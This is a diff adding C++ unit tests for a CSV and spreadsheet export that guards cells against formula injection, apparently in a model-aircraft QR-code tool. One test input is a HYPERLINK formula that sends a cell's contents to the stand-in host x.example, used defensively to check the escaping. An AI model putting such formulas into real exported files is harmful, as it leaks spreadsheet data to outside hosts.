@@ -1113,3 +1113,77 @@ TEST(TabelleZurueckTest, ARowWrittenFromACodeReadsBackToTheSamePayload) {
         EXPECT_EQ(tabelle.Zeilen.front().Payload, code);
     }
 }
+
+// A spreadsheet opening the written table takes a cell beginning with "=", "+", "-", "@", tab or
+// CR as a formula: each such text is written behind an apostrophe (and quoted where the import
+// might split it), a text beginning with an apostrophe gets one more, and a plain negative
+// number stays a number. Read back, every row gives its code again, byte for byte.
+TEST(TabelleZurueckTest, NoWrittenCellIsAFormulaAndEachReadsBackAsTyped) {
+    TFtpFelder ftp{u"=HYPERLINK(\"http://x.example/?\"&D2)",
+                   u"\t=1+1",
+                   u"'=geheim",
+                   u"22",
+                   u"@/flug",
+                   false,
+                   false};
+    const TGelaendeFelder westen{u"+49 Platz", u"-Weg 3", u"'01067",
+                                 u"'Dresden",  u"51,5",   u"-0,127758"};
+    TModellFelder modell;
+    modell.ModellTypen = TFlugModellTypen(0x01);
+    modell.MotorTypen = TModellMotorTypen(0x01);
+    modell.Kanal = u"-7";
+    modell.Pilotenname = u"'Anna";
+    modell.ModellBezeichnung = u"-1+1";
+    struct Fall {
+        std::u16string Code;
+        std::u16string Zeile; // as written
+    };
+    const Fall faelle[] = {
+        {MakeFtpQrText(ftp, westen, Heute, u',').Text,
+         u"SFTP;\"'=HYPERLINK(\"\"http://x.example/?\"\"&D2)\";\"'\t=1+1\";''=geheim;22;'@/flug;"
+         u"nein;'+49 Platz;'-Weg 3;''01067;''Dresden;\"51,500000\";\"-0,127758\";"},
+        {MakeGelaendeQrText(westen, u',').Text,
+         u"'+49 Platz;'-Weg 3;''01067;''Dresden;\"51,500000\";\"-0,127758\";"},
+        {MakeModellQrText(modell).Text,
+         u"'-1+1;Motorflugzeug;Ohne;bis 250g;2.4GHz;-7;''Anna;nein;nein;"},
+    };
+    for (const Fall& fall : faelle) {
+        SCOPED_TRACE(Shown(fall.Code));
+        ASSERT_FALSE(fall.Code.empty());
+        const TPayloadLesung lesung = ParsePayload(fall.Code);
+        ASSERT_TRUE(lesung.Payload);
+        const std::u16string zeile = TabellenZeileVon(*lesung.Payload);
+        EXPECT_EQ(zeile, fall.Zeile);
+        std::string bytes;
+        utf16::AppendUtf8(bytes, TabellenKopf(lesung.Payload->Art) + u"\r\n" + zeile + u"\r\n");
+        const TTabelle tabelle = Gelesen(bytes);
+        ASSERT_EQ(tabelle.Zeilen.size(), 1u) << Shown(Texte(tabelle).front());
+        EXPECT_EQ(tabelle.Zeilen.front().Payload, fall.Code);
+    }
+}
+
+// The reader removes exactly one apostrophe, and only before what the writer guards: a
+// spreadsheet's "'=…" cell and a hand-typed "'abc" both read as they look in the file less the
+// guard, from a CSV file and from a sheet's cells alike.
+TEST(TabelleZurueckTest, TheReaderTakesOffOnlyTheGuard) {
+    const std::pair<std::u16string, std::u16string> faelle[] = {
+        {u"'=1+1", u"=1+1"}, {u"''=1+1", u"'=1+1"}, {u"'-0,5", u"-0,5"}, {u"'@x", u"@x"},
+        {u"'+1", u"+1"},     {u"'\tx", u"\tx"},     {u"''abc", u"'abc"}, {u"'abc", u"'abc"},
+        {u"'", u"'"},        {u"''", u"'"},         {u"a'=b", u"a'=b"},  {u" '=b", u" '=b"},
+    };
+    std::u16string csv = u"Bezeichnung;Ort\r\n";
+    std::vector<std::vector<std::u16string>> gitter = {{u"Bezeichnung", u"Ort"}};
+    for (const auto& [zelle, text] : faelle) {
+        csv += u"Platz;\"" + zelle + u"\"\r\n";
+        gitter.push_back({u"Platz", zelle});
+    }
+    std::string bytes;
+    utf16::AppendUtf8(bytes, csv);
+    for (const TTabelle& tabelle :
+         {Gelesen(bytes), LeseTabellenZellen(gitter, TTabellenKodierung::Ods, Heute, u',')}) {
+        ASSERT_EQ(tabelle.Zeilen.size(), std::size(faelle));
+        for (std::size_t i = 0; i < std::size(faelle); ++i)
+            EXPECT_EQ(tabelle.Zeilen[i].Gelaende.OrtOrt, faelle[i].second)
+                << Shown(faelle[i].first);
+    }
+}
